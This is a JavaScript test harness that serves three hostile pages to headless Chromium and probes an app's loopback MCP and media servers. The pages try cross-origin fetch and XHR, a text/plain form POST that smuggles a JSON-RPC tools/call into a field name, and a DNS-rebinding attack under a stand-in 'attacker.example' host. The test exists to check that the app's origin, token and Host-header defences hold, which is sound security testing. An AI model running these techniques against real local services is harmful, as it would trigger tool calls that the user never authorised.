// A hostile web page in headless Chromium against the app's two loopback
// servers. Three pages run one after the other in one browser:
//   /cross    from http://127.0.0.1:H, another loopback origin: cross-origin
//             fetch, XHR and a form POST of a tools/call, and media reads;
//   /renamed  from http://attacker.example:H (the resolver maps the name to
//             127.0.0.1): the same requests addressed by that name;
//   /rebind   from http://attacker.example:P, after the server on P is gone
//             and the test has started an endpoint on that same port (DNS
//             rebinding): same-origin requests, token included.
// Protocol with the test on standard streams: "rebind P" out, "ready" in,
// then the report as one JSON line out.
// Environment: MCP_URL, MCP_TOKEN (the page is even given it), MEDIA_URL,
// CHROMIUM, PROFILE_DIR (a fresh folder for the browser profile).
import { createServer } from "node:http";
import { createInterface } from "node:readline";
import { endBrowser, startHeadlessChromium } from "../../../test-support/src/test_support/headless_chromium.mjs";

const mcpUrl = new URL(process.env.MCP_URL);
const mediaUrl = new URL(process.env.MEDIA_URL);
const token = process.env.MCP_TOKEN;
const attacker = "attacker.example";
const call = JSON.stringify({ jsonrpc: "2.0", id: 1, method: "tools/call", params: { name: "echo", arguments: {} } });

let browser = null;
const results = {};
const servers = [];
const finish = (report) => {
  process.stdout.write(JSON.stringify(report) + "\n");
  endBrowser(browser);
  for (const server of servers) server.close();
  process.exit(0);
};
// Guards against a page that never reports; the test then fails on the error.
setTimeout(() => finish({ error: "the pages did not report", results }), 120_000).unref();

// What every page runs: `attempt` records what a request let the page see.
const common = (reportUrl) => `
const results = {};
const withTimeout = (promise) => Promise.race([promise, new Promise((resolve) => setTimeout(() => resolve({ error: "timed out" }), 10000))]);
async function attempt(name, url, init) {
  results[name] = await withTimeout((async () => {
    try {
      const response = await fetch(url, init);
      let text = null;
      try { text = await response.text(); } catch (error) { text = null; }
      return { type: response.type, status: response.status, text };
    } catch (error) {
      return { error: String(error) };
    }
  })());
}
function xhr(name, method, url, body, headers) {
  return withTimeout(new Promise((resolve) => {
    const request = new XMLHttpRequest();
    request.open(method, url);
    for (const [key, value] of Object.entries(headers || {})) request.setRequestHeader(key, value);
    request.onloadend = () => resolve({ status: request.status, text: request.responseText });
    request.send(body);
  })).then((result) => { results[name] = result; });
}
// A form POST whose text/plain body is the JSON-RPC call: the field's name
// and value join as name=value, and the value closes the JSON.
function formPost(name, url) {
  return withTimeout(new Promise((resolve) => {
    const frame = document.createElement("iframe");
    frame.name = "sink-" + name;
    document.body.appendChild(frame);
    const form = document.createElement("form");
    form.method = "POST";
    form.enctype = "text/plain";
    form.action = url;
    form.target = frame.name;
    const field = document.createElement("input");
    field.type = "hidden";
    const json = ${JSON.stringify(call)};
    field.name = json.slice(0, -1) + ',"pad":"';
    field.value = '"}';
    form.appendChild(field);
    document.body.appendChild(form);
    frame.addEventListener("load", () => {
      let readable = null;
      try { readable = frame.contentDocument ? frame.contentDocument.body.innerText : null; } catch (error) { readable = null; }
      resolve({ submitted: true, readable });
    }, { once: true });
    form.submit();
  })).then((result) => { results[name] = result; });
}
async function report(page) {
  await fetch(${JSON.stringify(reportUrl)} + "/" + page, { method: "POST", mode: "no-cors", body: JSON.stringify(results) });
}
`;

const mcpAt = (host) => `http://${host}:${mcpUrl.port}/mcp`;
const mediaAt = (host) => `http://${host}:${mediaUrl.port}${mediaUrl.pathname}`;

// The cross-origin requests, to both servers under the given host name.
const crossPage = (reportUrl, host, page, next) => `<!doctype html><meta charset="utf-8"><body><script>
${common(reportUrl)}
const mcp = ${JSON.stringify(mcpAt(host))};
const media = ${JSON.stringify(mediaAt(host))};
const token = ${JSON.stringify(token)};
const body = ${JSON.stringify(call)};
(async () => {
  await attempt("fetchWithToken", mcp, { method: "POST", headers: { Authorization: "Bearer " + token, "Content-Type": "application/json" }, body });
  await attempt("fetchSimple", mcp, { method: "POST", headers: { "Content-Type": "text/plain" }, body });
  await attempt("fetchNoCors", mcp, { method: "POST", mode: "no-cors", headers: { "Content-Type": "text/plain" }, body });
  await xhr("xhrPost", "POST", mcp, body, { "Content-Type": "text/plain" });
  await xhr("xhrGet", "GET", mcp, null, {});
  await formPost("formPost", mcp);
  await attempt("mediaFetch", media, {});
  await attempt("mediaNoCors", media, { mode: "no-cors" });
  await xhr("mediaXhr", "GET", media, null, { Range: "bytes=0-" });
  await report(${JSON.stringify(page)});
  location.href = ${JSON.stringify(next)};
})();
</script>`;

// Same-origin once the name points at the endpoint: the Host check alone
// stands between this page and the tools.
const rebindPage = (reportUrl) => `<!doctype html><meta charset="utf-8"><body><script>
${common(reportUrl)}
const token = ${JSON.stringify(token)};
const body = ${JSON.stringify(call)};
(async () => {
  await fetch(${JSON.stringify(reportUrl)} + "/go", { mode: "no-cors" });
  await attempt("sameOriginWithToken", "/mcp", { method: "POST", headers: { Authorization: "Bearer " + token, "Content-Type": "application/json" }, body });
  await xhr("sameOriginXhr", "POST", "/mcp", body, { Authorization: "Bearer " + token, "Content-Type": "application/json" });
  await formPost("sameOriginForm", "/mcp");
  await report("rebind");
})();
</script>`;

let release = null;
const ready = new Promise((resolve) => (release = resolve));
createInterface({ input: process.stdin }).on("line", (line) => {
  if (line.trim() === "ready") release();
});

const listen = (server) => new Promise((resolve) => server.listen(0, "127.0.0.1", () => resolve(server.address().port)));

const reporter = createServer((request, response) => {
  const page = request.url.slice(1);
  if (page === "go") {
    ready.then(() => response.end("go"));
    return;
  }
  let text = "";
  request.on("data", (chunk) => (text += chunk));
  request.on("end", () => {
    response.end("ok");
    try {
      results[page] = JSON.parse(text);
    } catch {
      results[page] = { error: "unreadable report: " + text };
    }
    if (page === "rebind") finish({ results });
  });
});
servers.push(reporter);
const reportPort = await listen(reporter);
const reportUrl = `http://127.0.0.1:${reportPort}`;

// The page server for the rebinding: it serves its one page, then gives
// its port up for the endpoint the test starts there.
const rebinder = createServer((request, response) => {
  response.setHeader("content-type", "text/html; charset=utf-8");
  response.setHeader("connection", "close");
  if (request.url !== "/rebind") {
    response.statusCode = 404;
    response.end();
    return;
  }
  response.end(rebindPage(reportUrl), () => {
    rebinder.close();
    rebinder.closeAllConnections();
    process.stdout.write(`rebind ${rebindPort}\n`);
  });
});
const rebindPort = await listen(rebinder);

const pages = createServer((request, response) => {
  response.setHeader("content-type", "text/html; charset=utf-8");
  if (request.url === "/cross")
    response.end(crossPage(reportUrl, "127.0.0.1", "cross", `http://${attacker}:${pagesPort}/renamed`));
  else if (request.url === "/renamed")
    response.end(crossPage(reportUrl, attacker, "renamed", `http://${attacker}:${rebindPort}/rebind`));
  else {
    response.statusCode = 404;
    response.end();
  }
});
servers.push(pages);
const pagesPort = await listen(pages);

browser = startHeadlessChromium(process.env.CHROMIUM, process.env.PROFILE_DIR, `http://127.0.0.1:${pagesPort}/cross`, [
  `--host-resolver-rules=MAP ${attacker} 127.0.0.1`,
]);
browser.on("exit", (code) => finish({ error: `chromium ended early with ${code}`, results }));
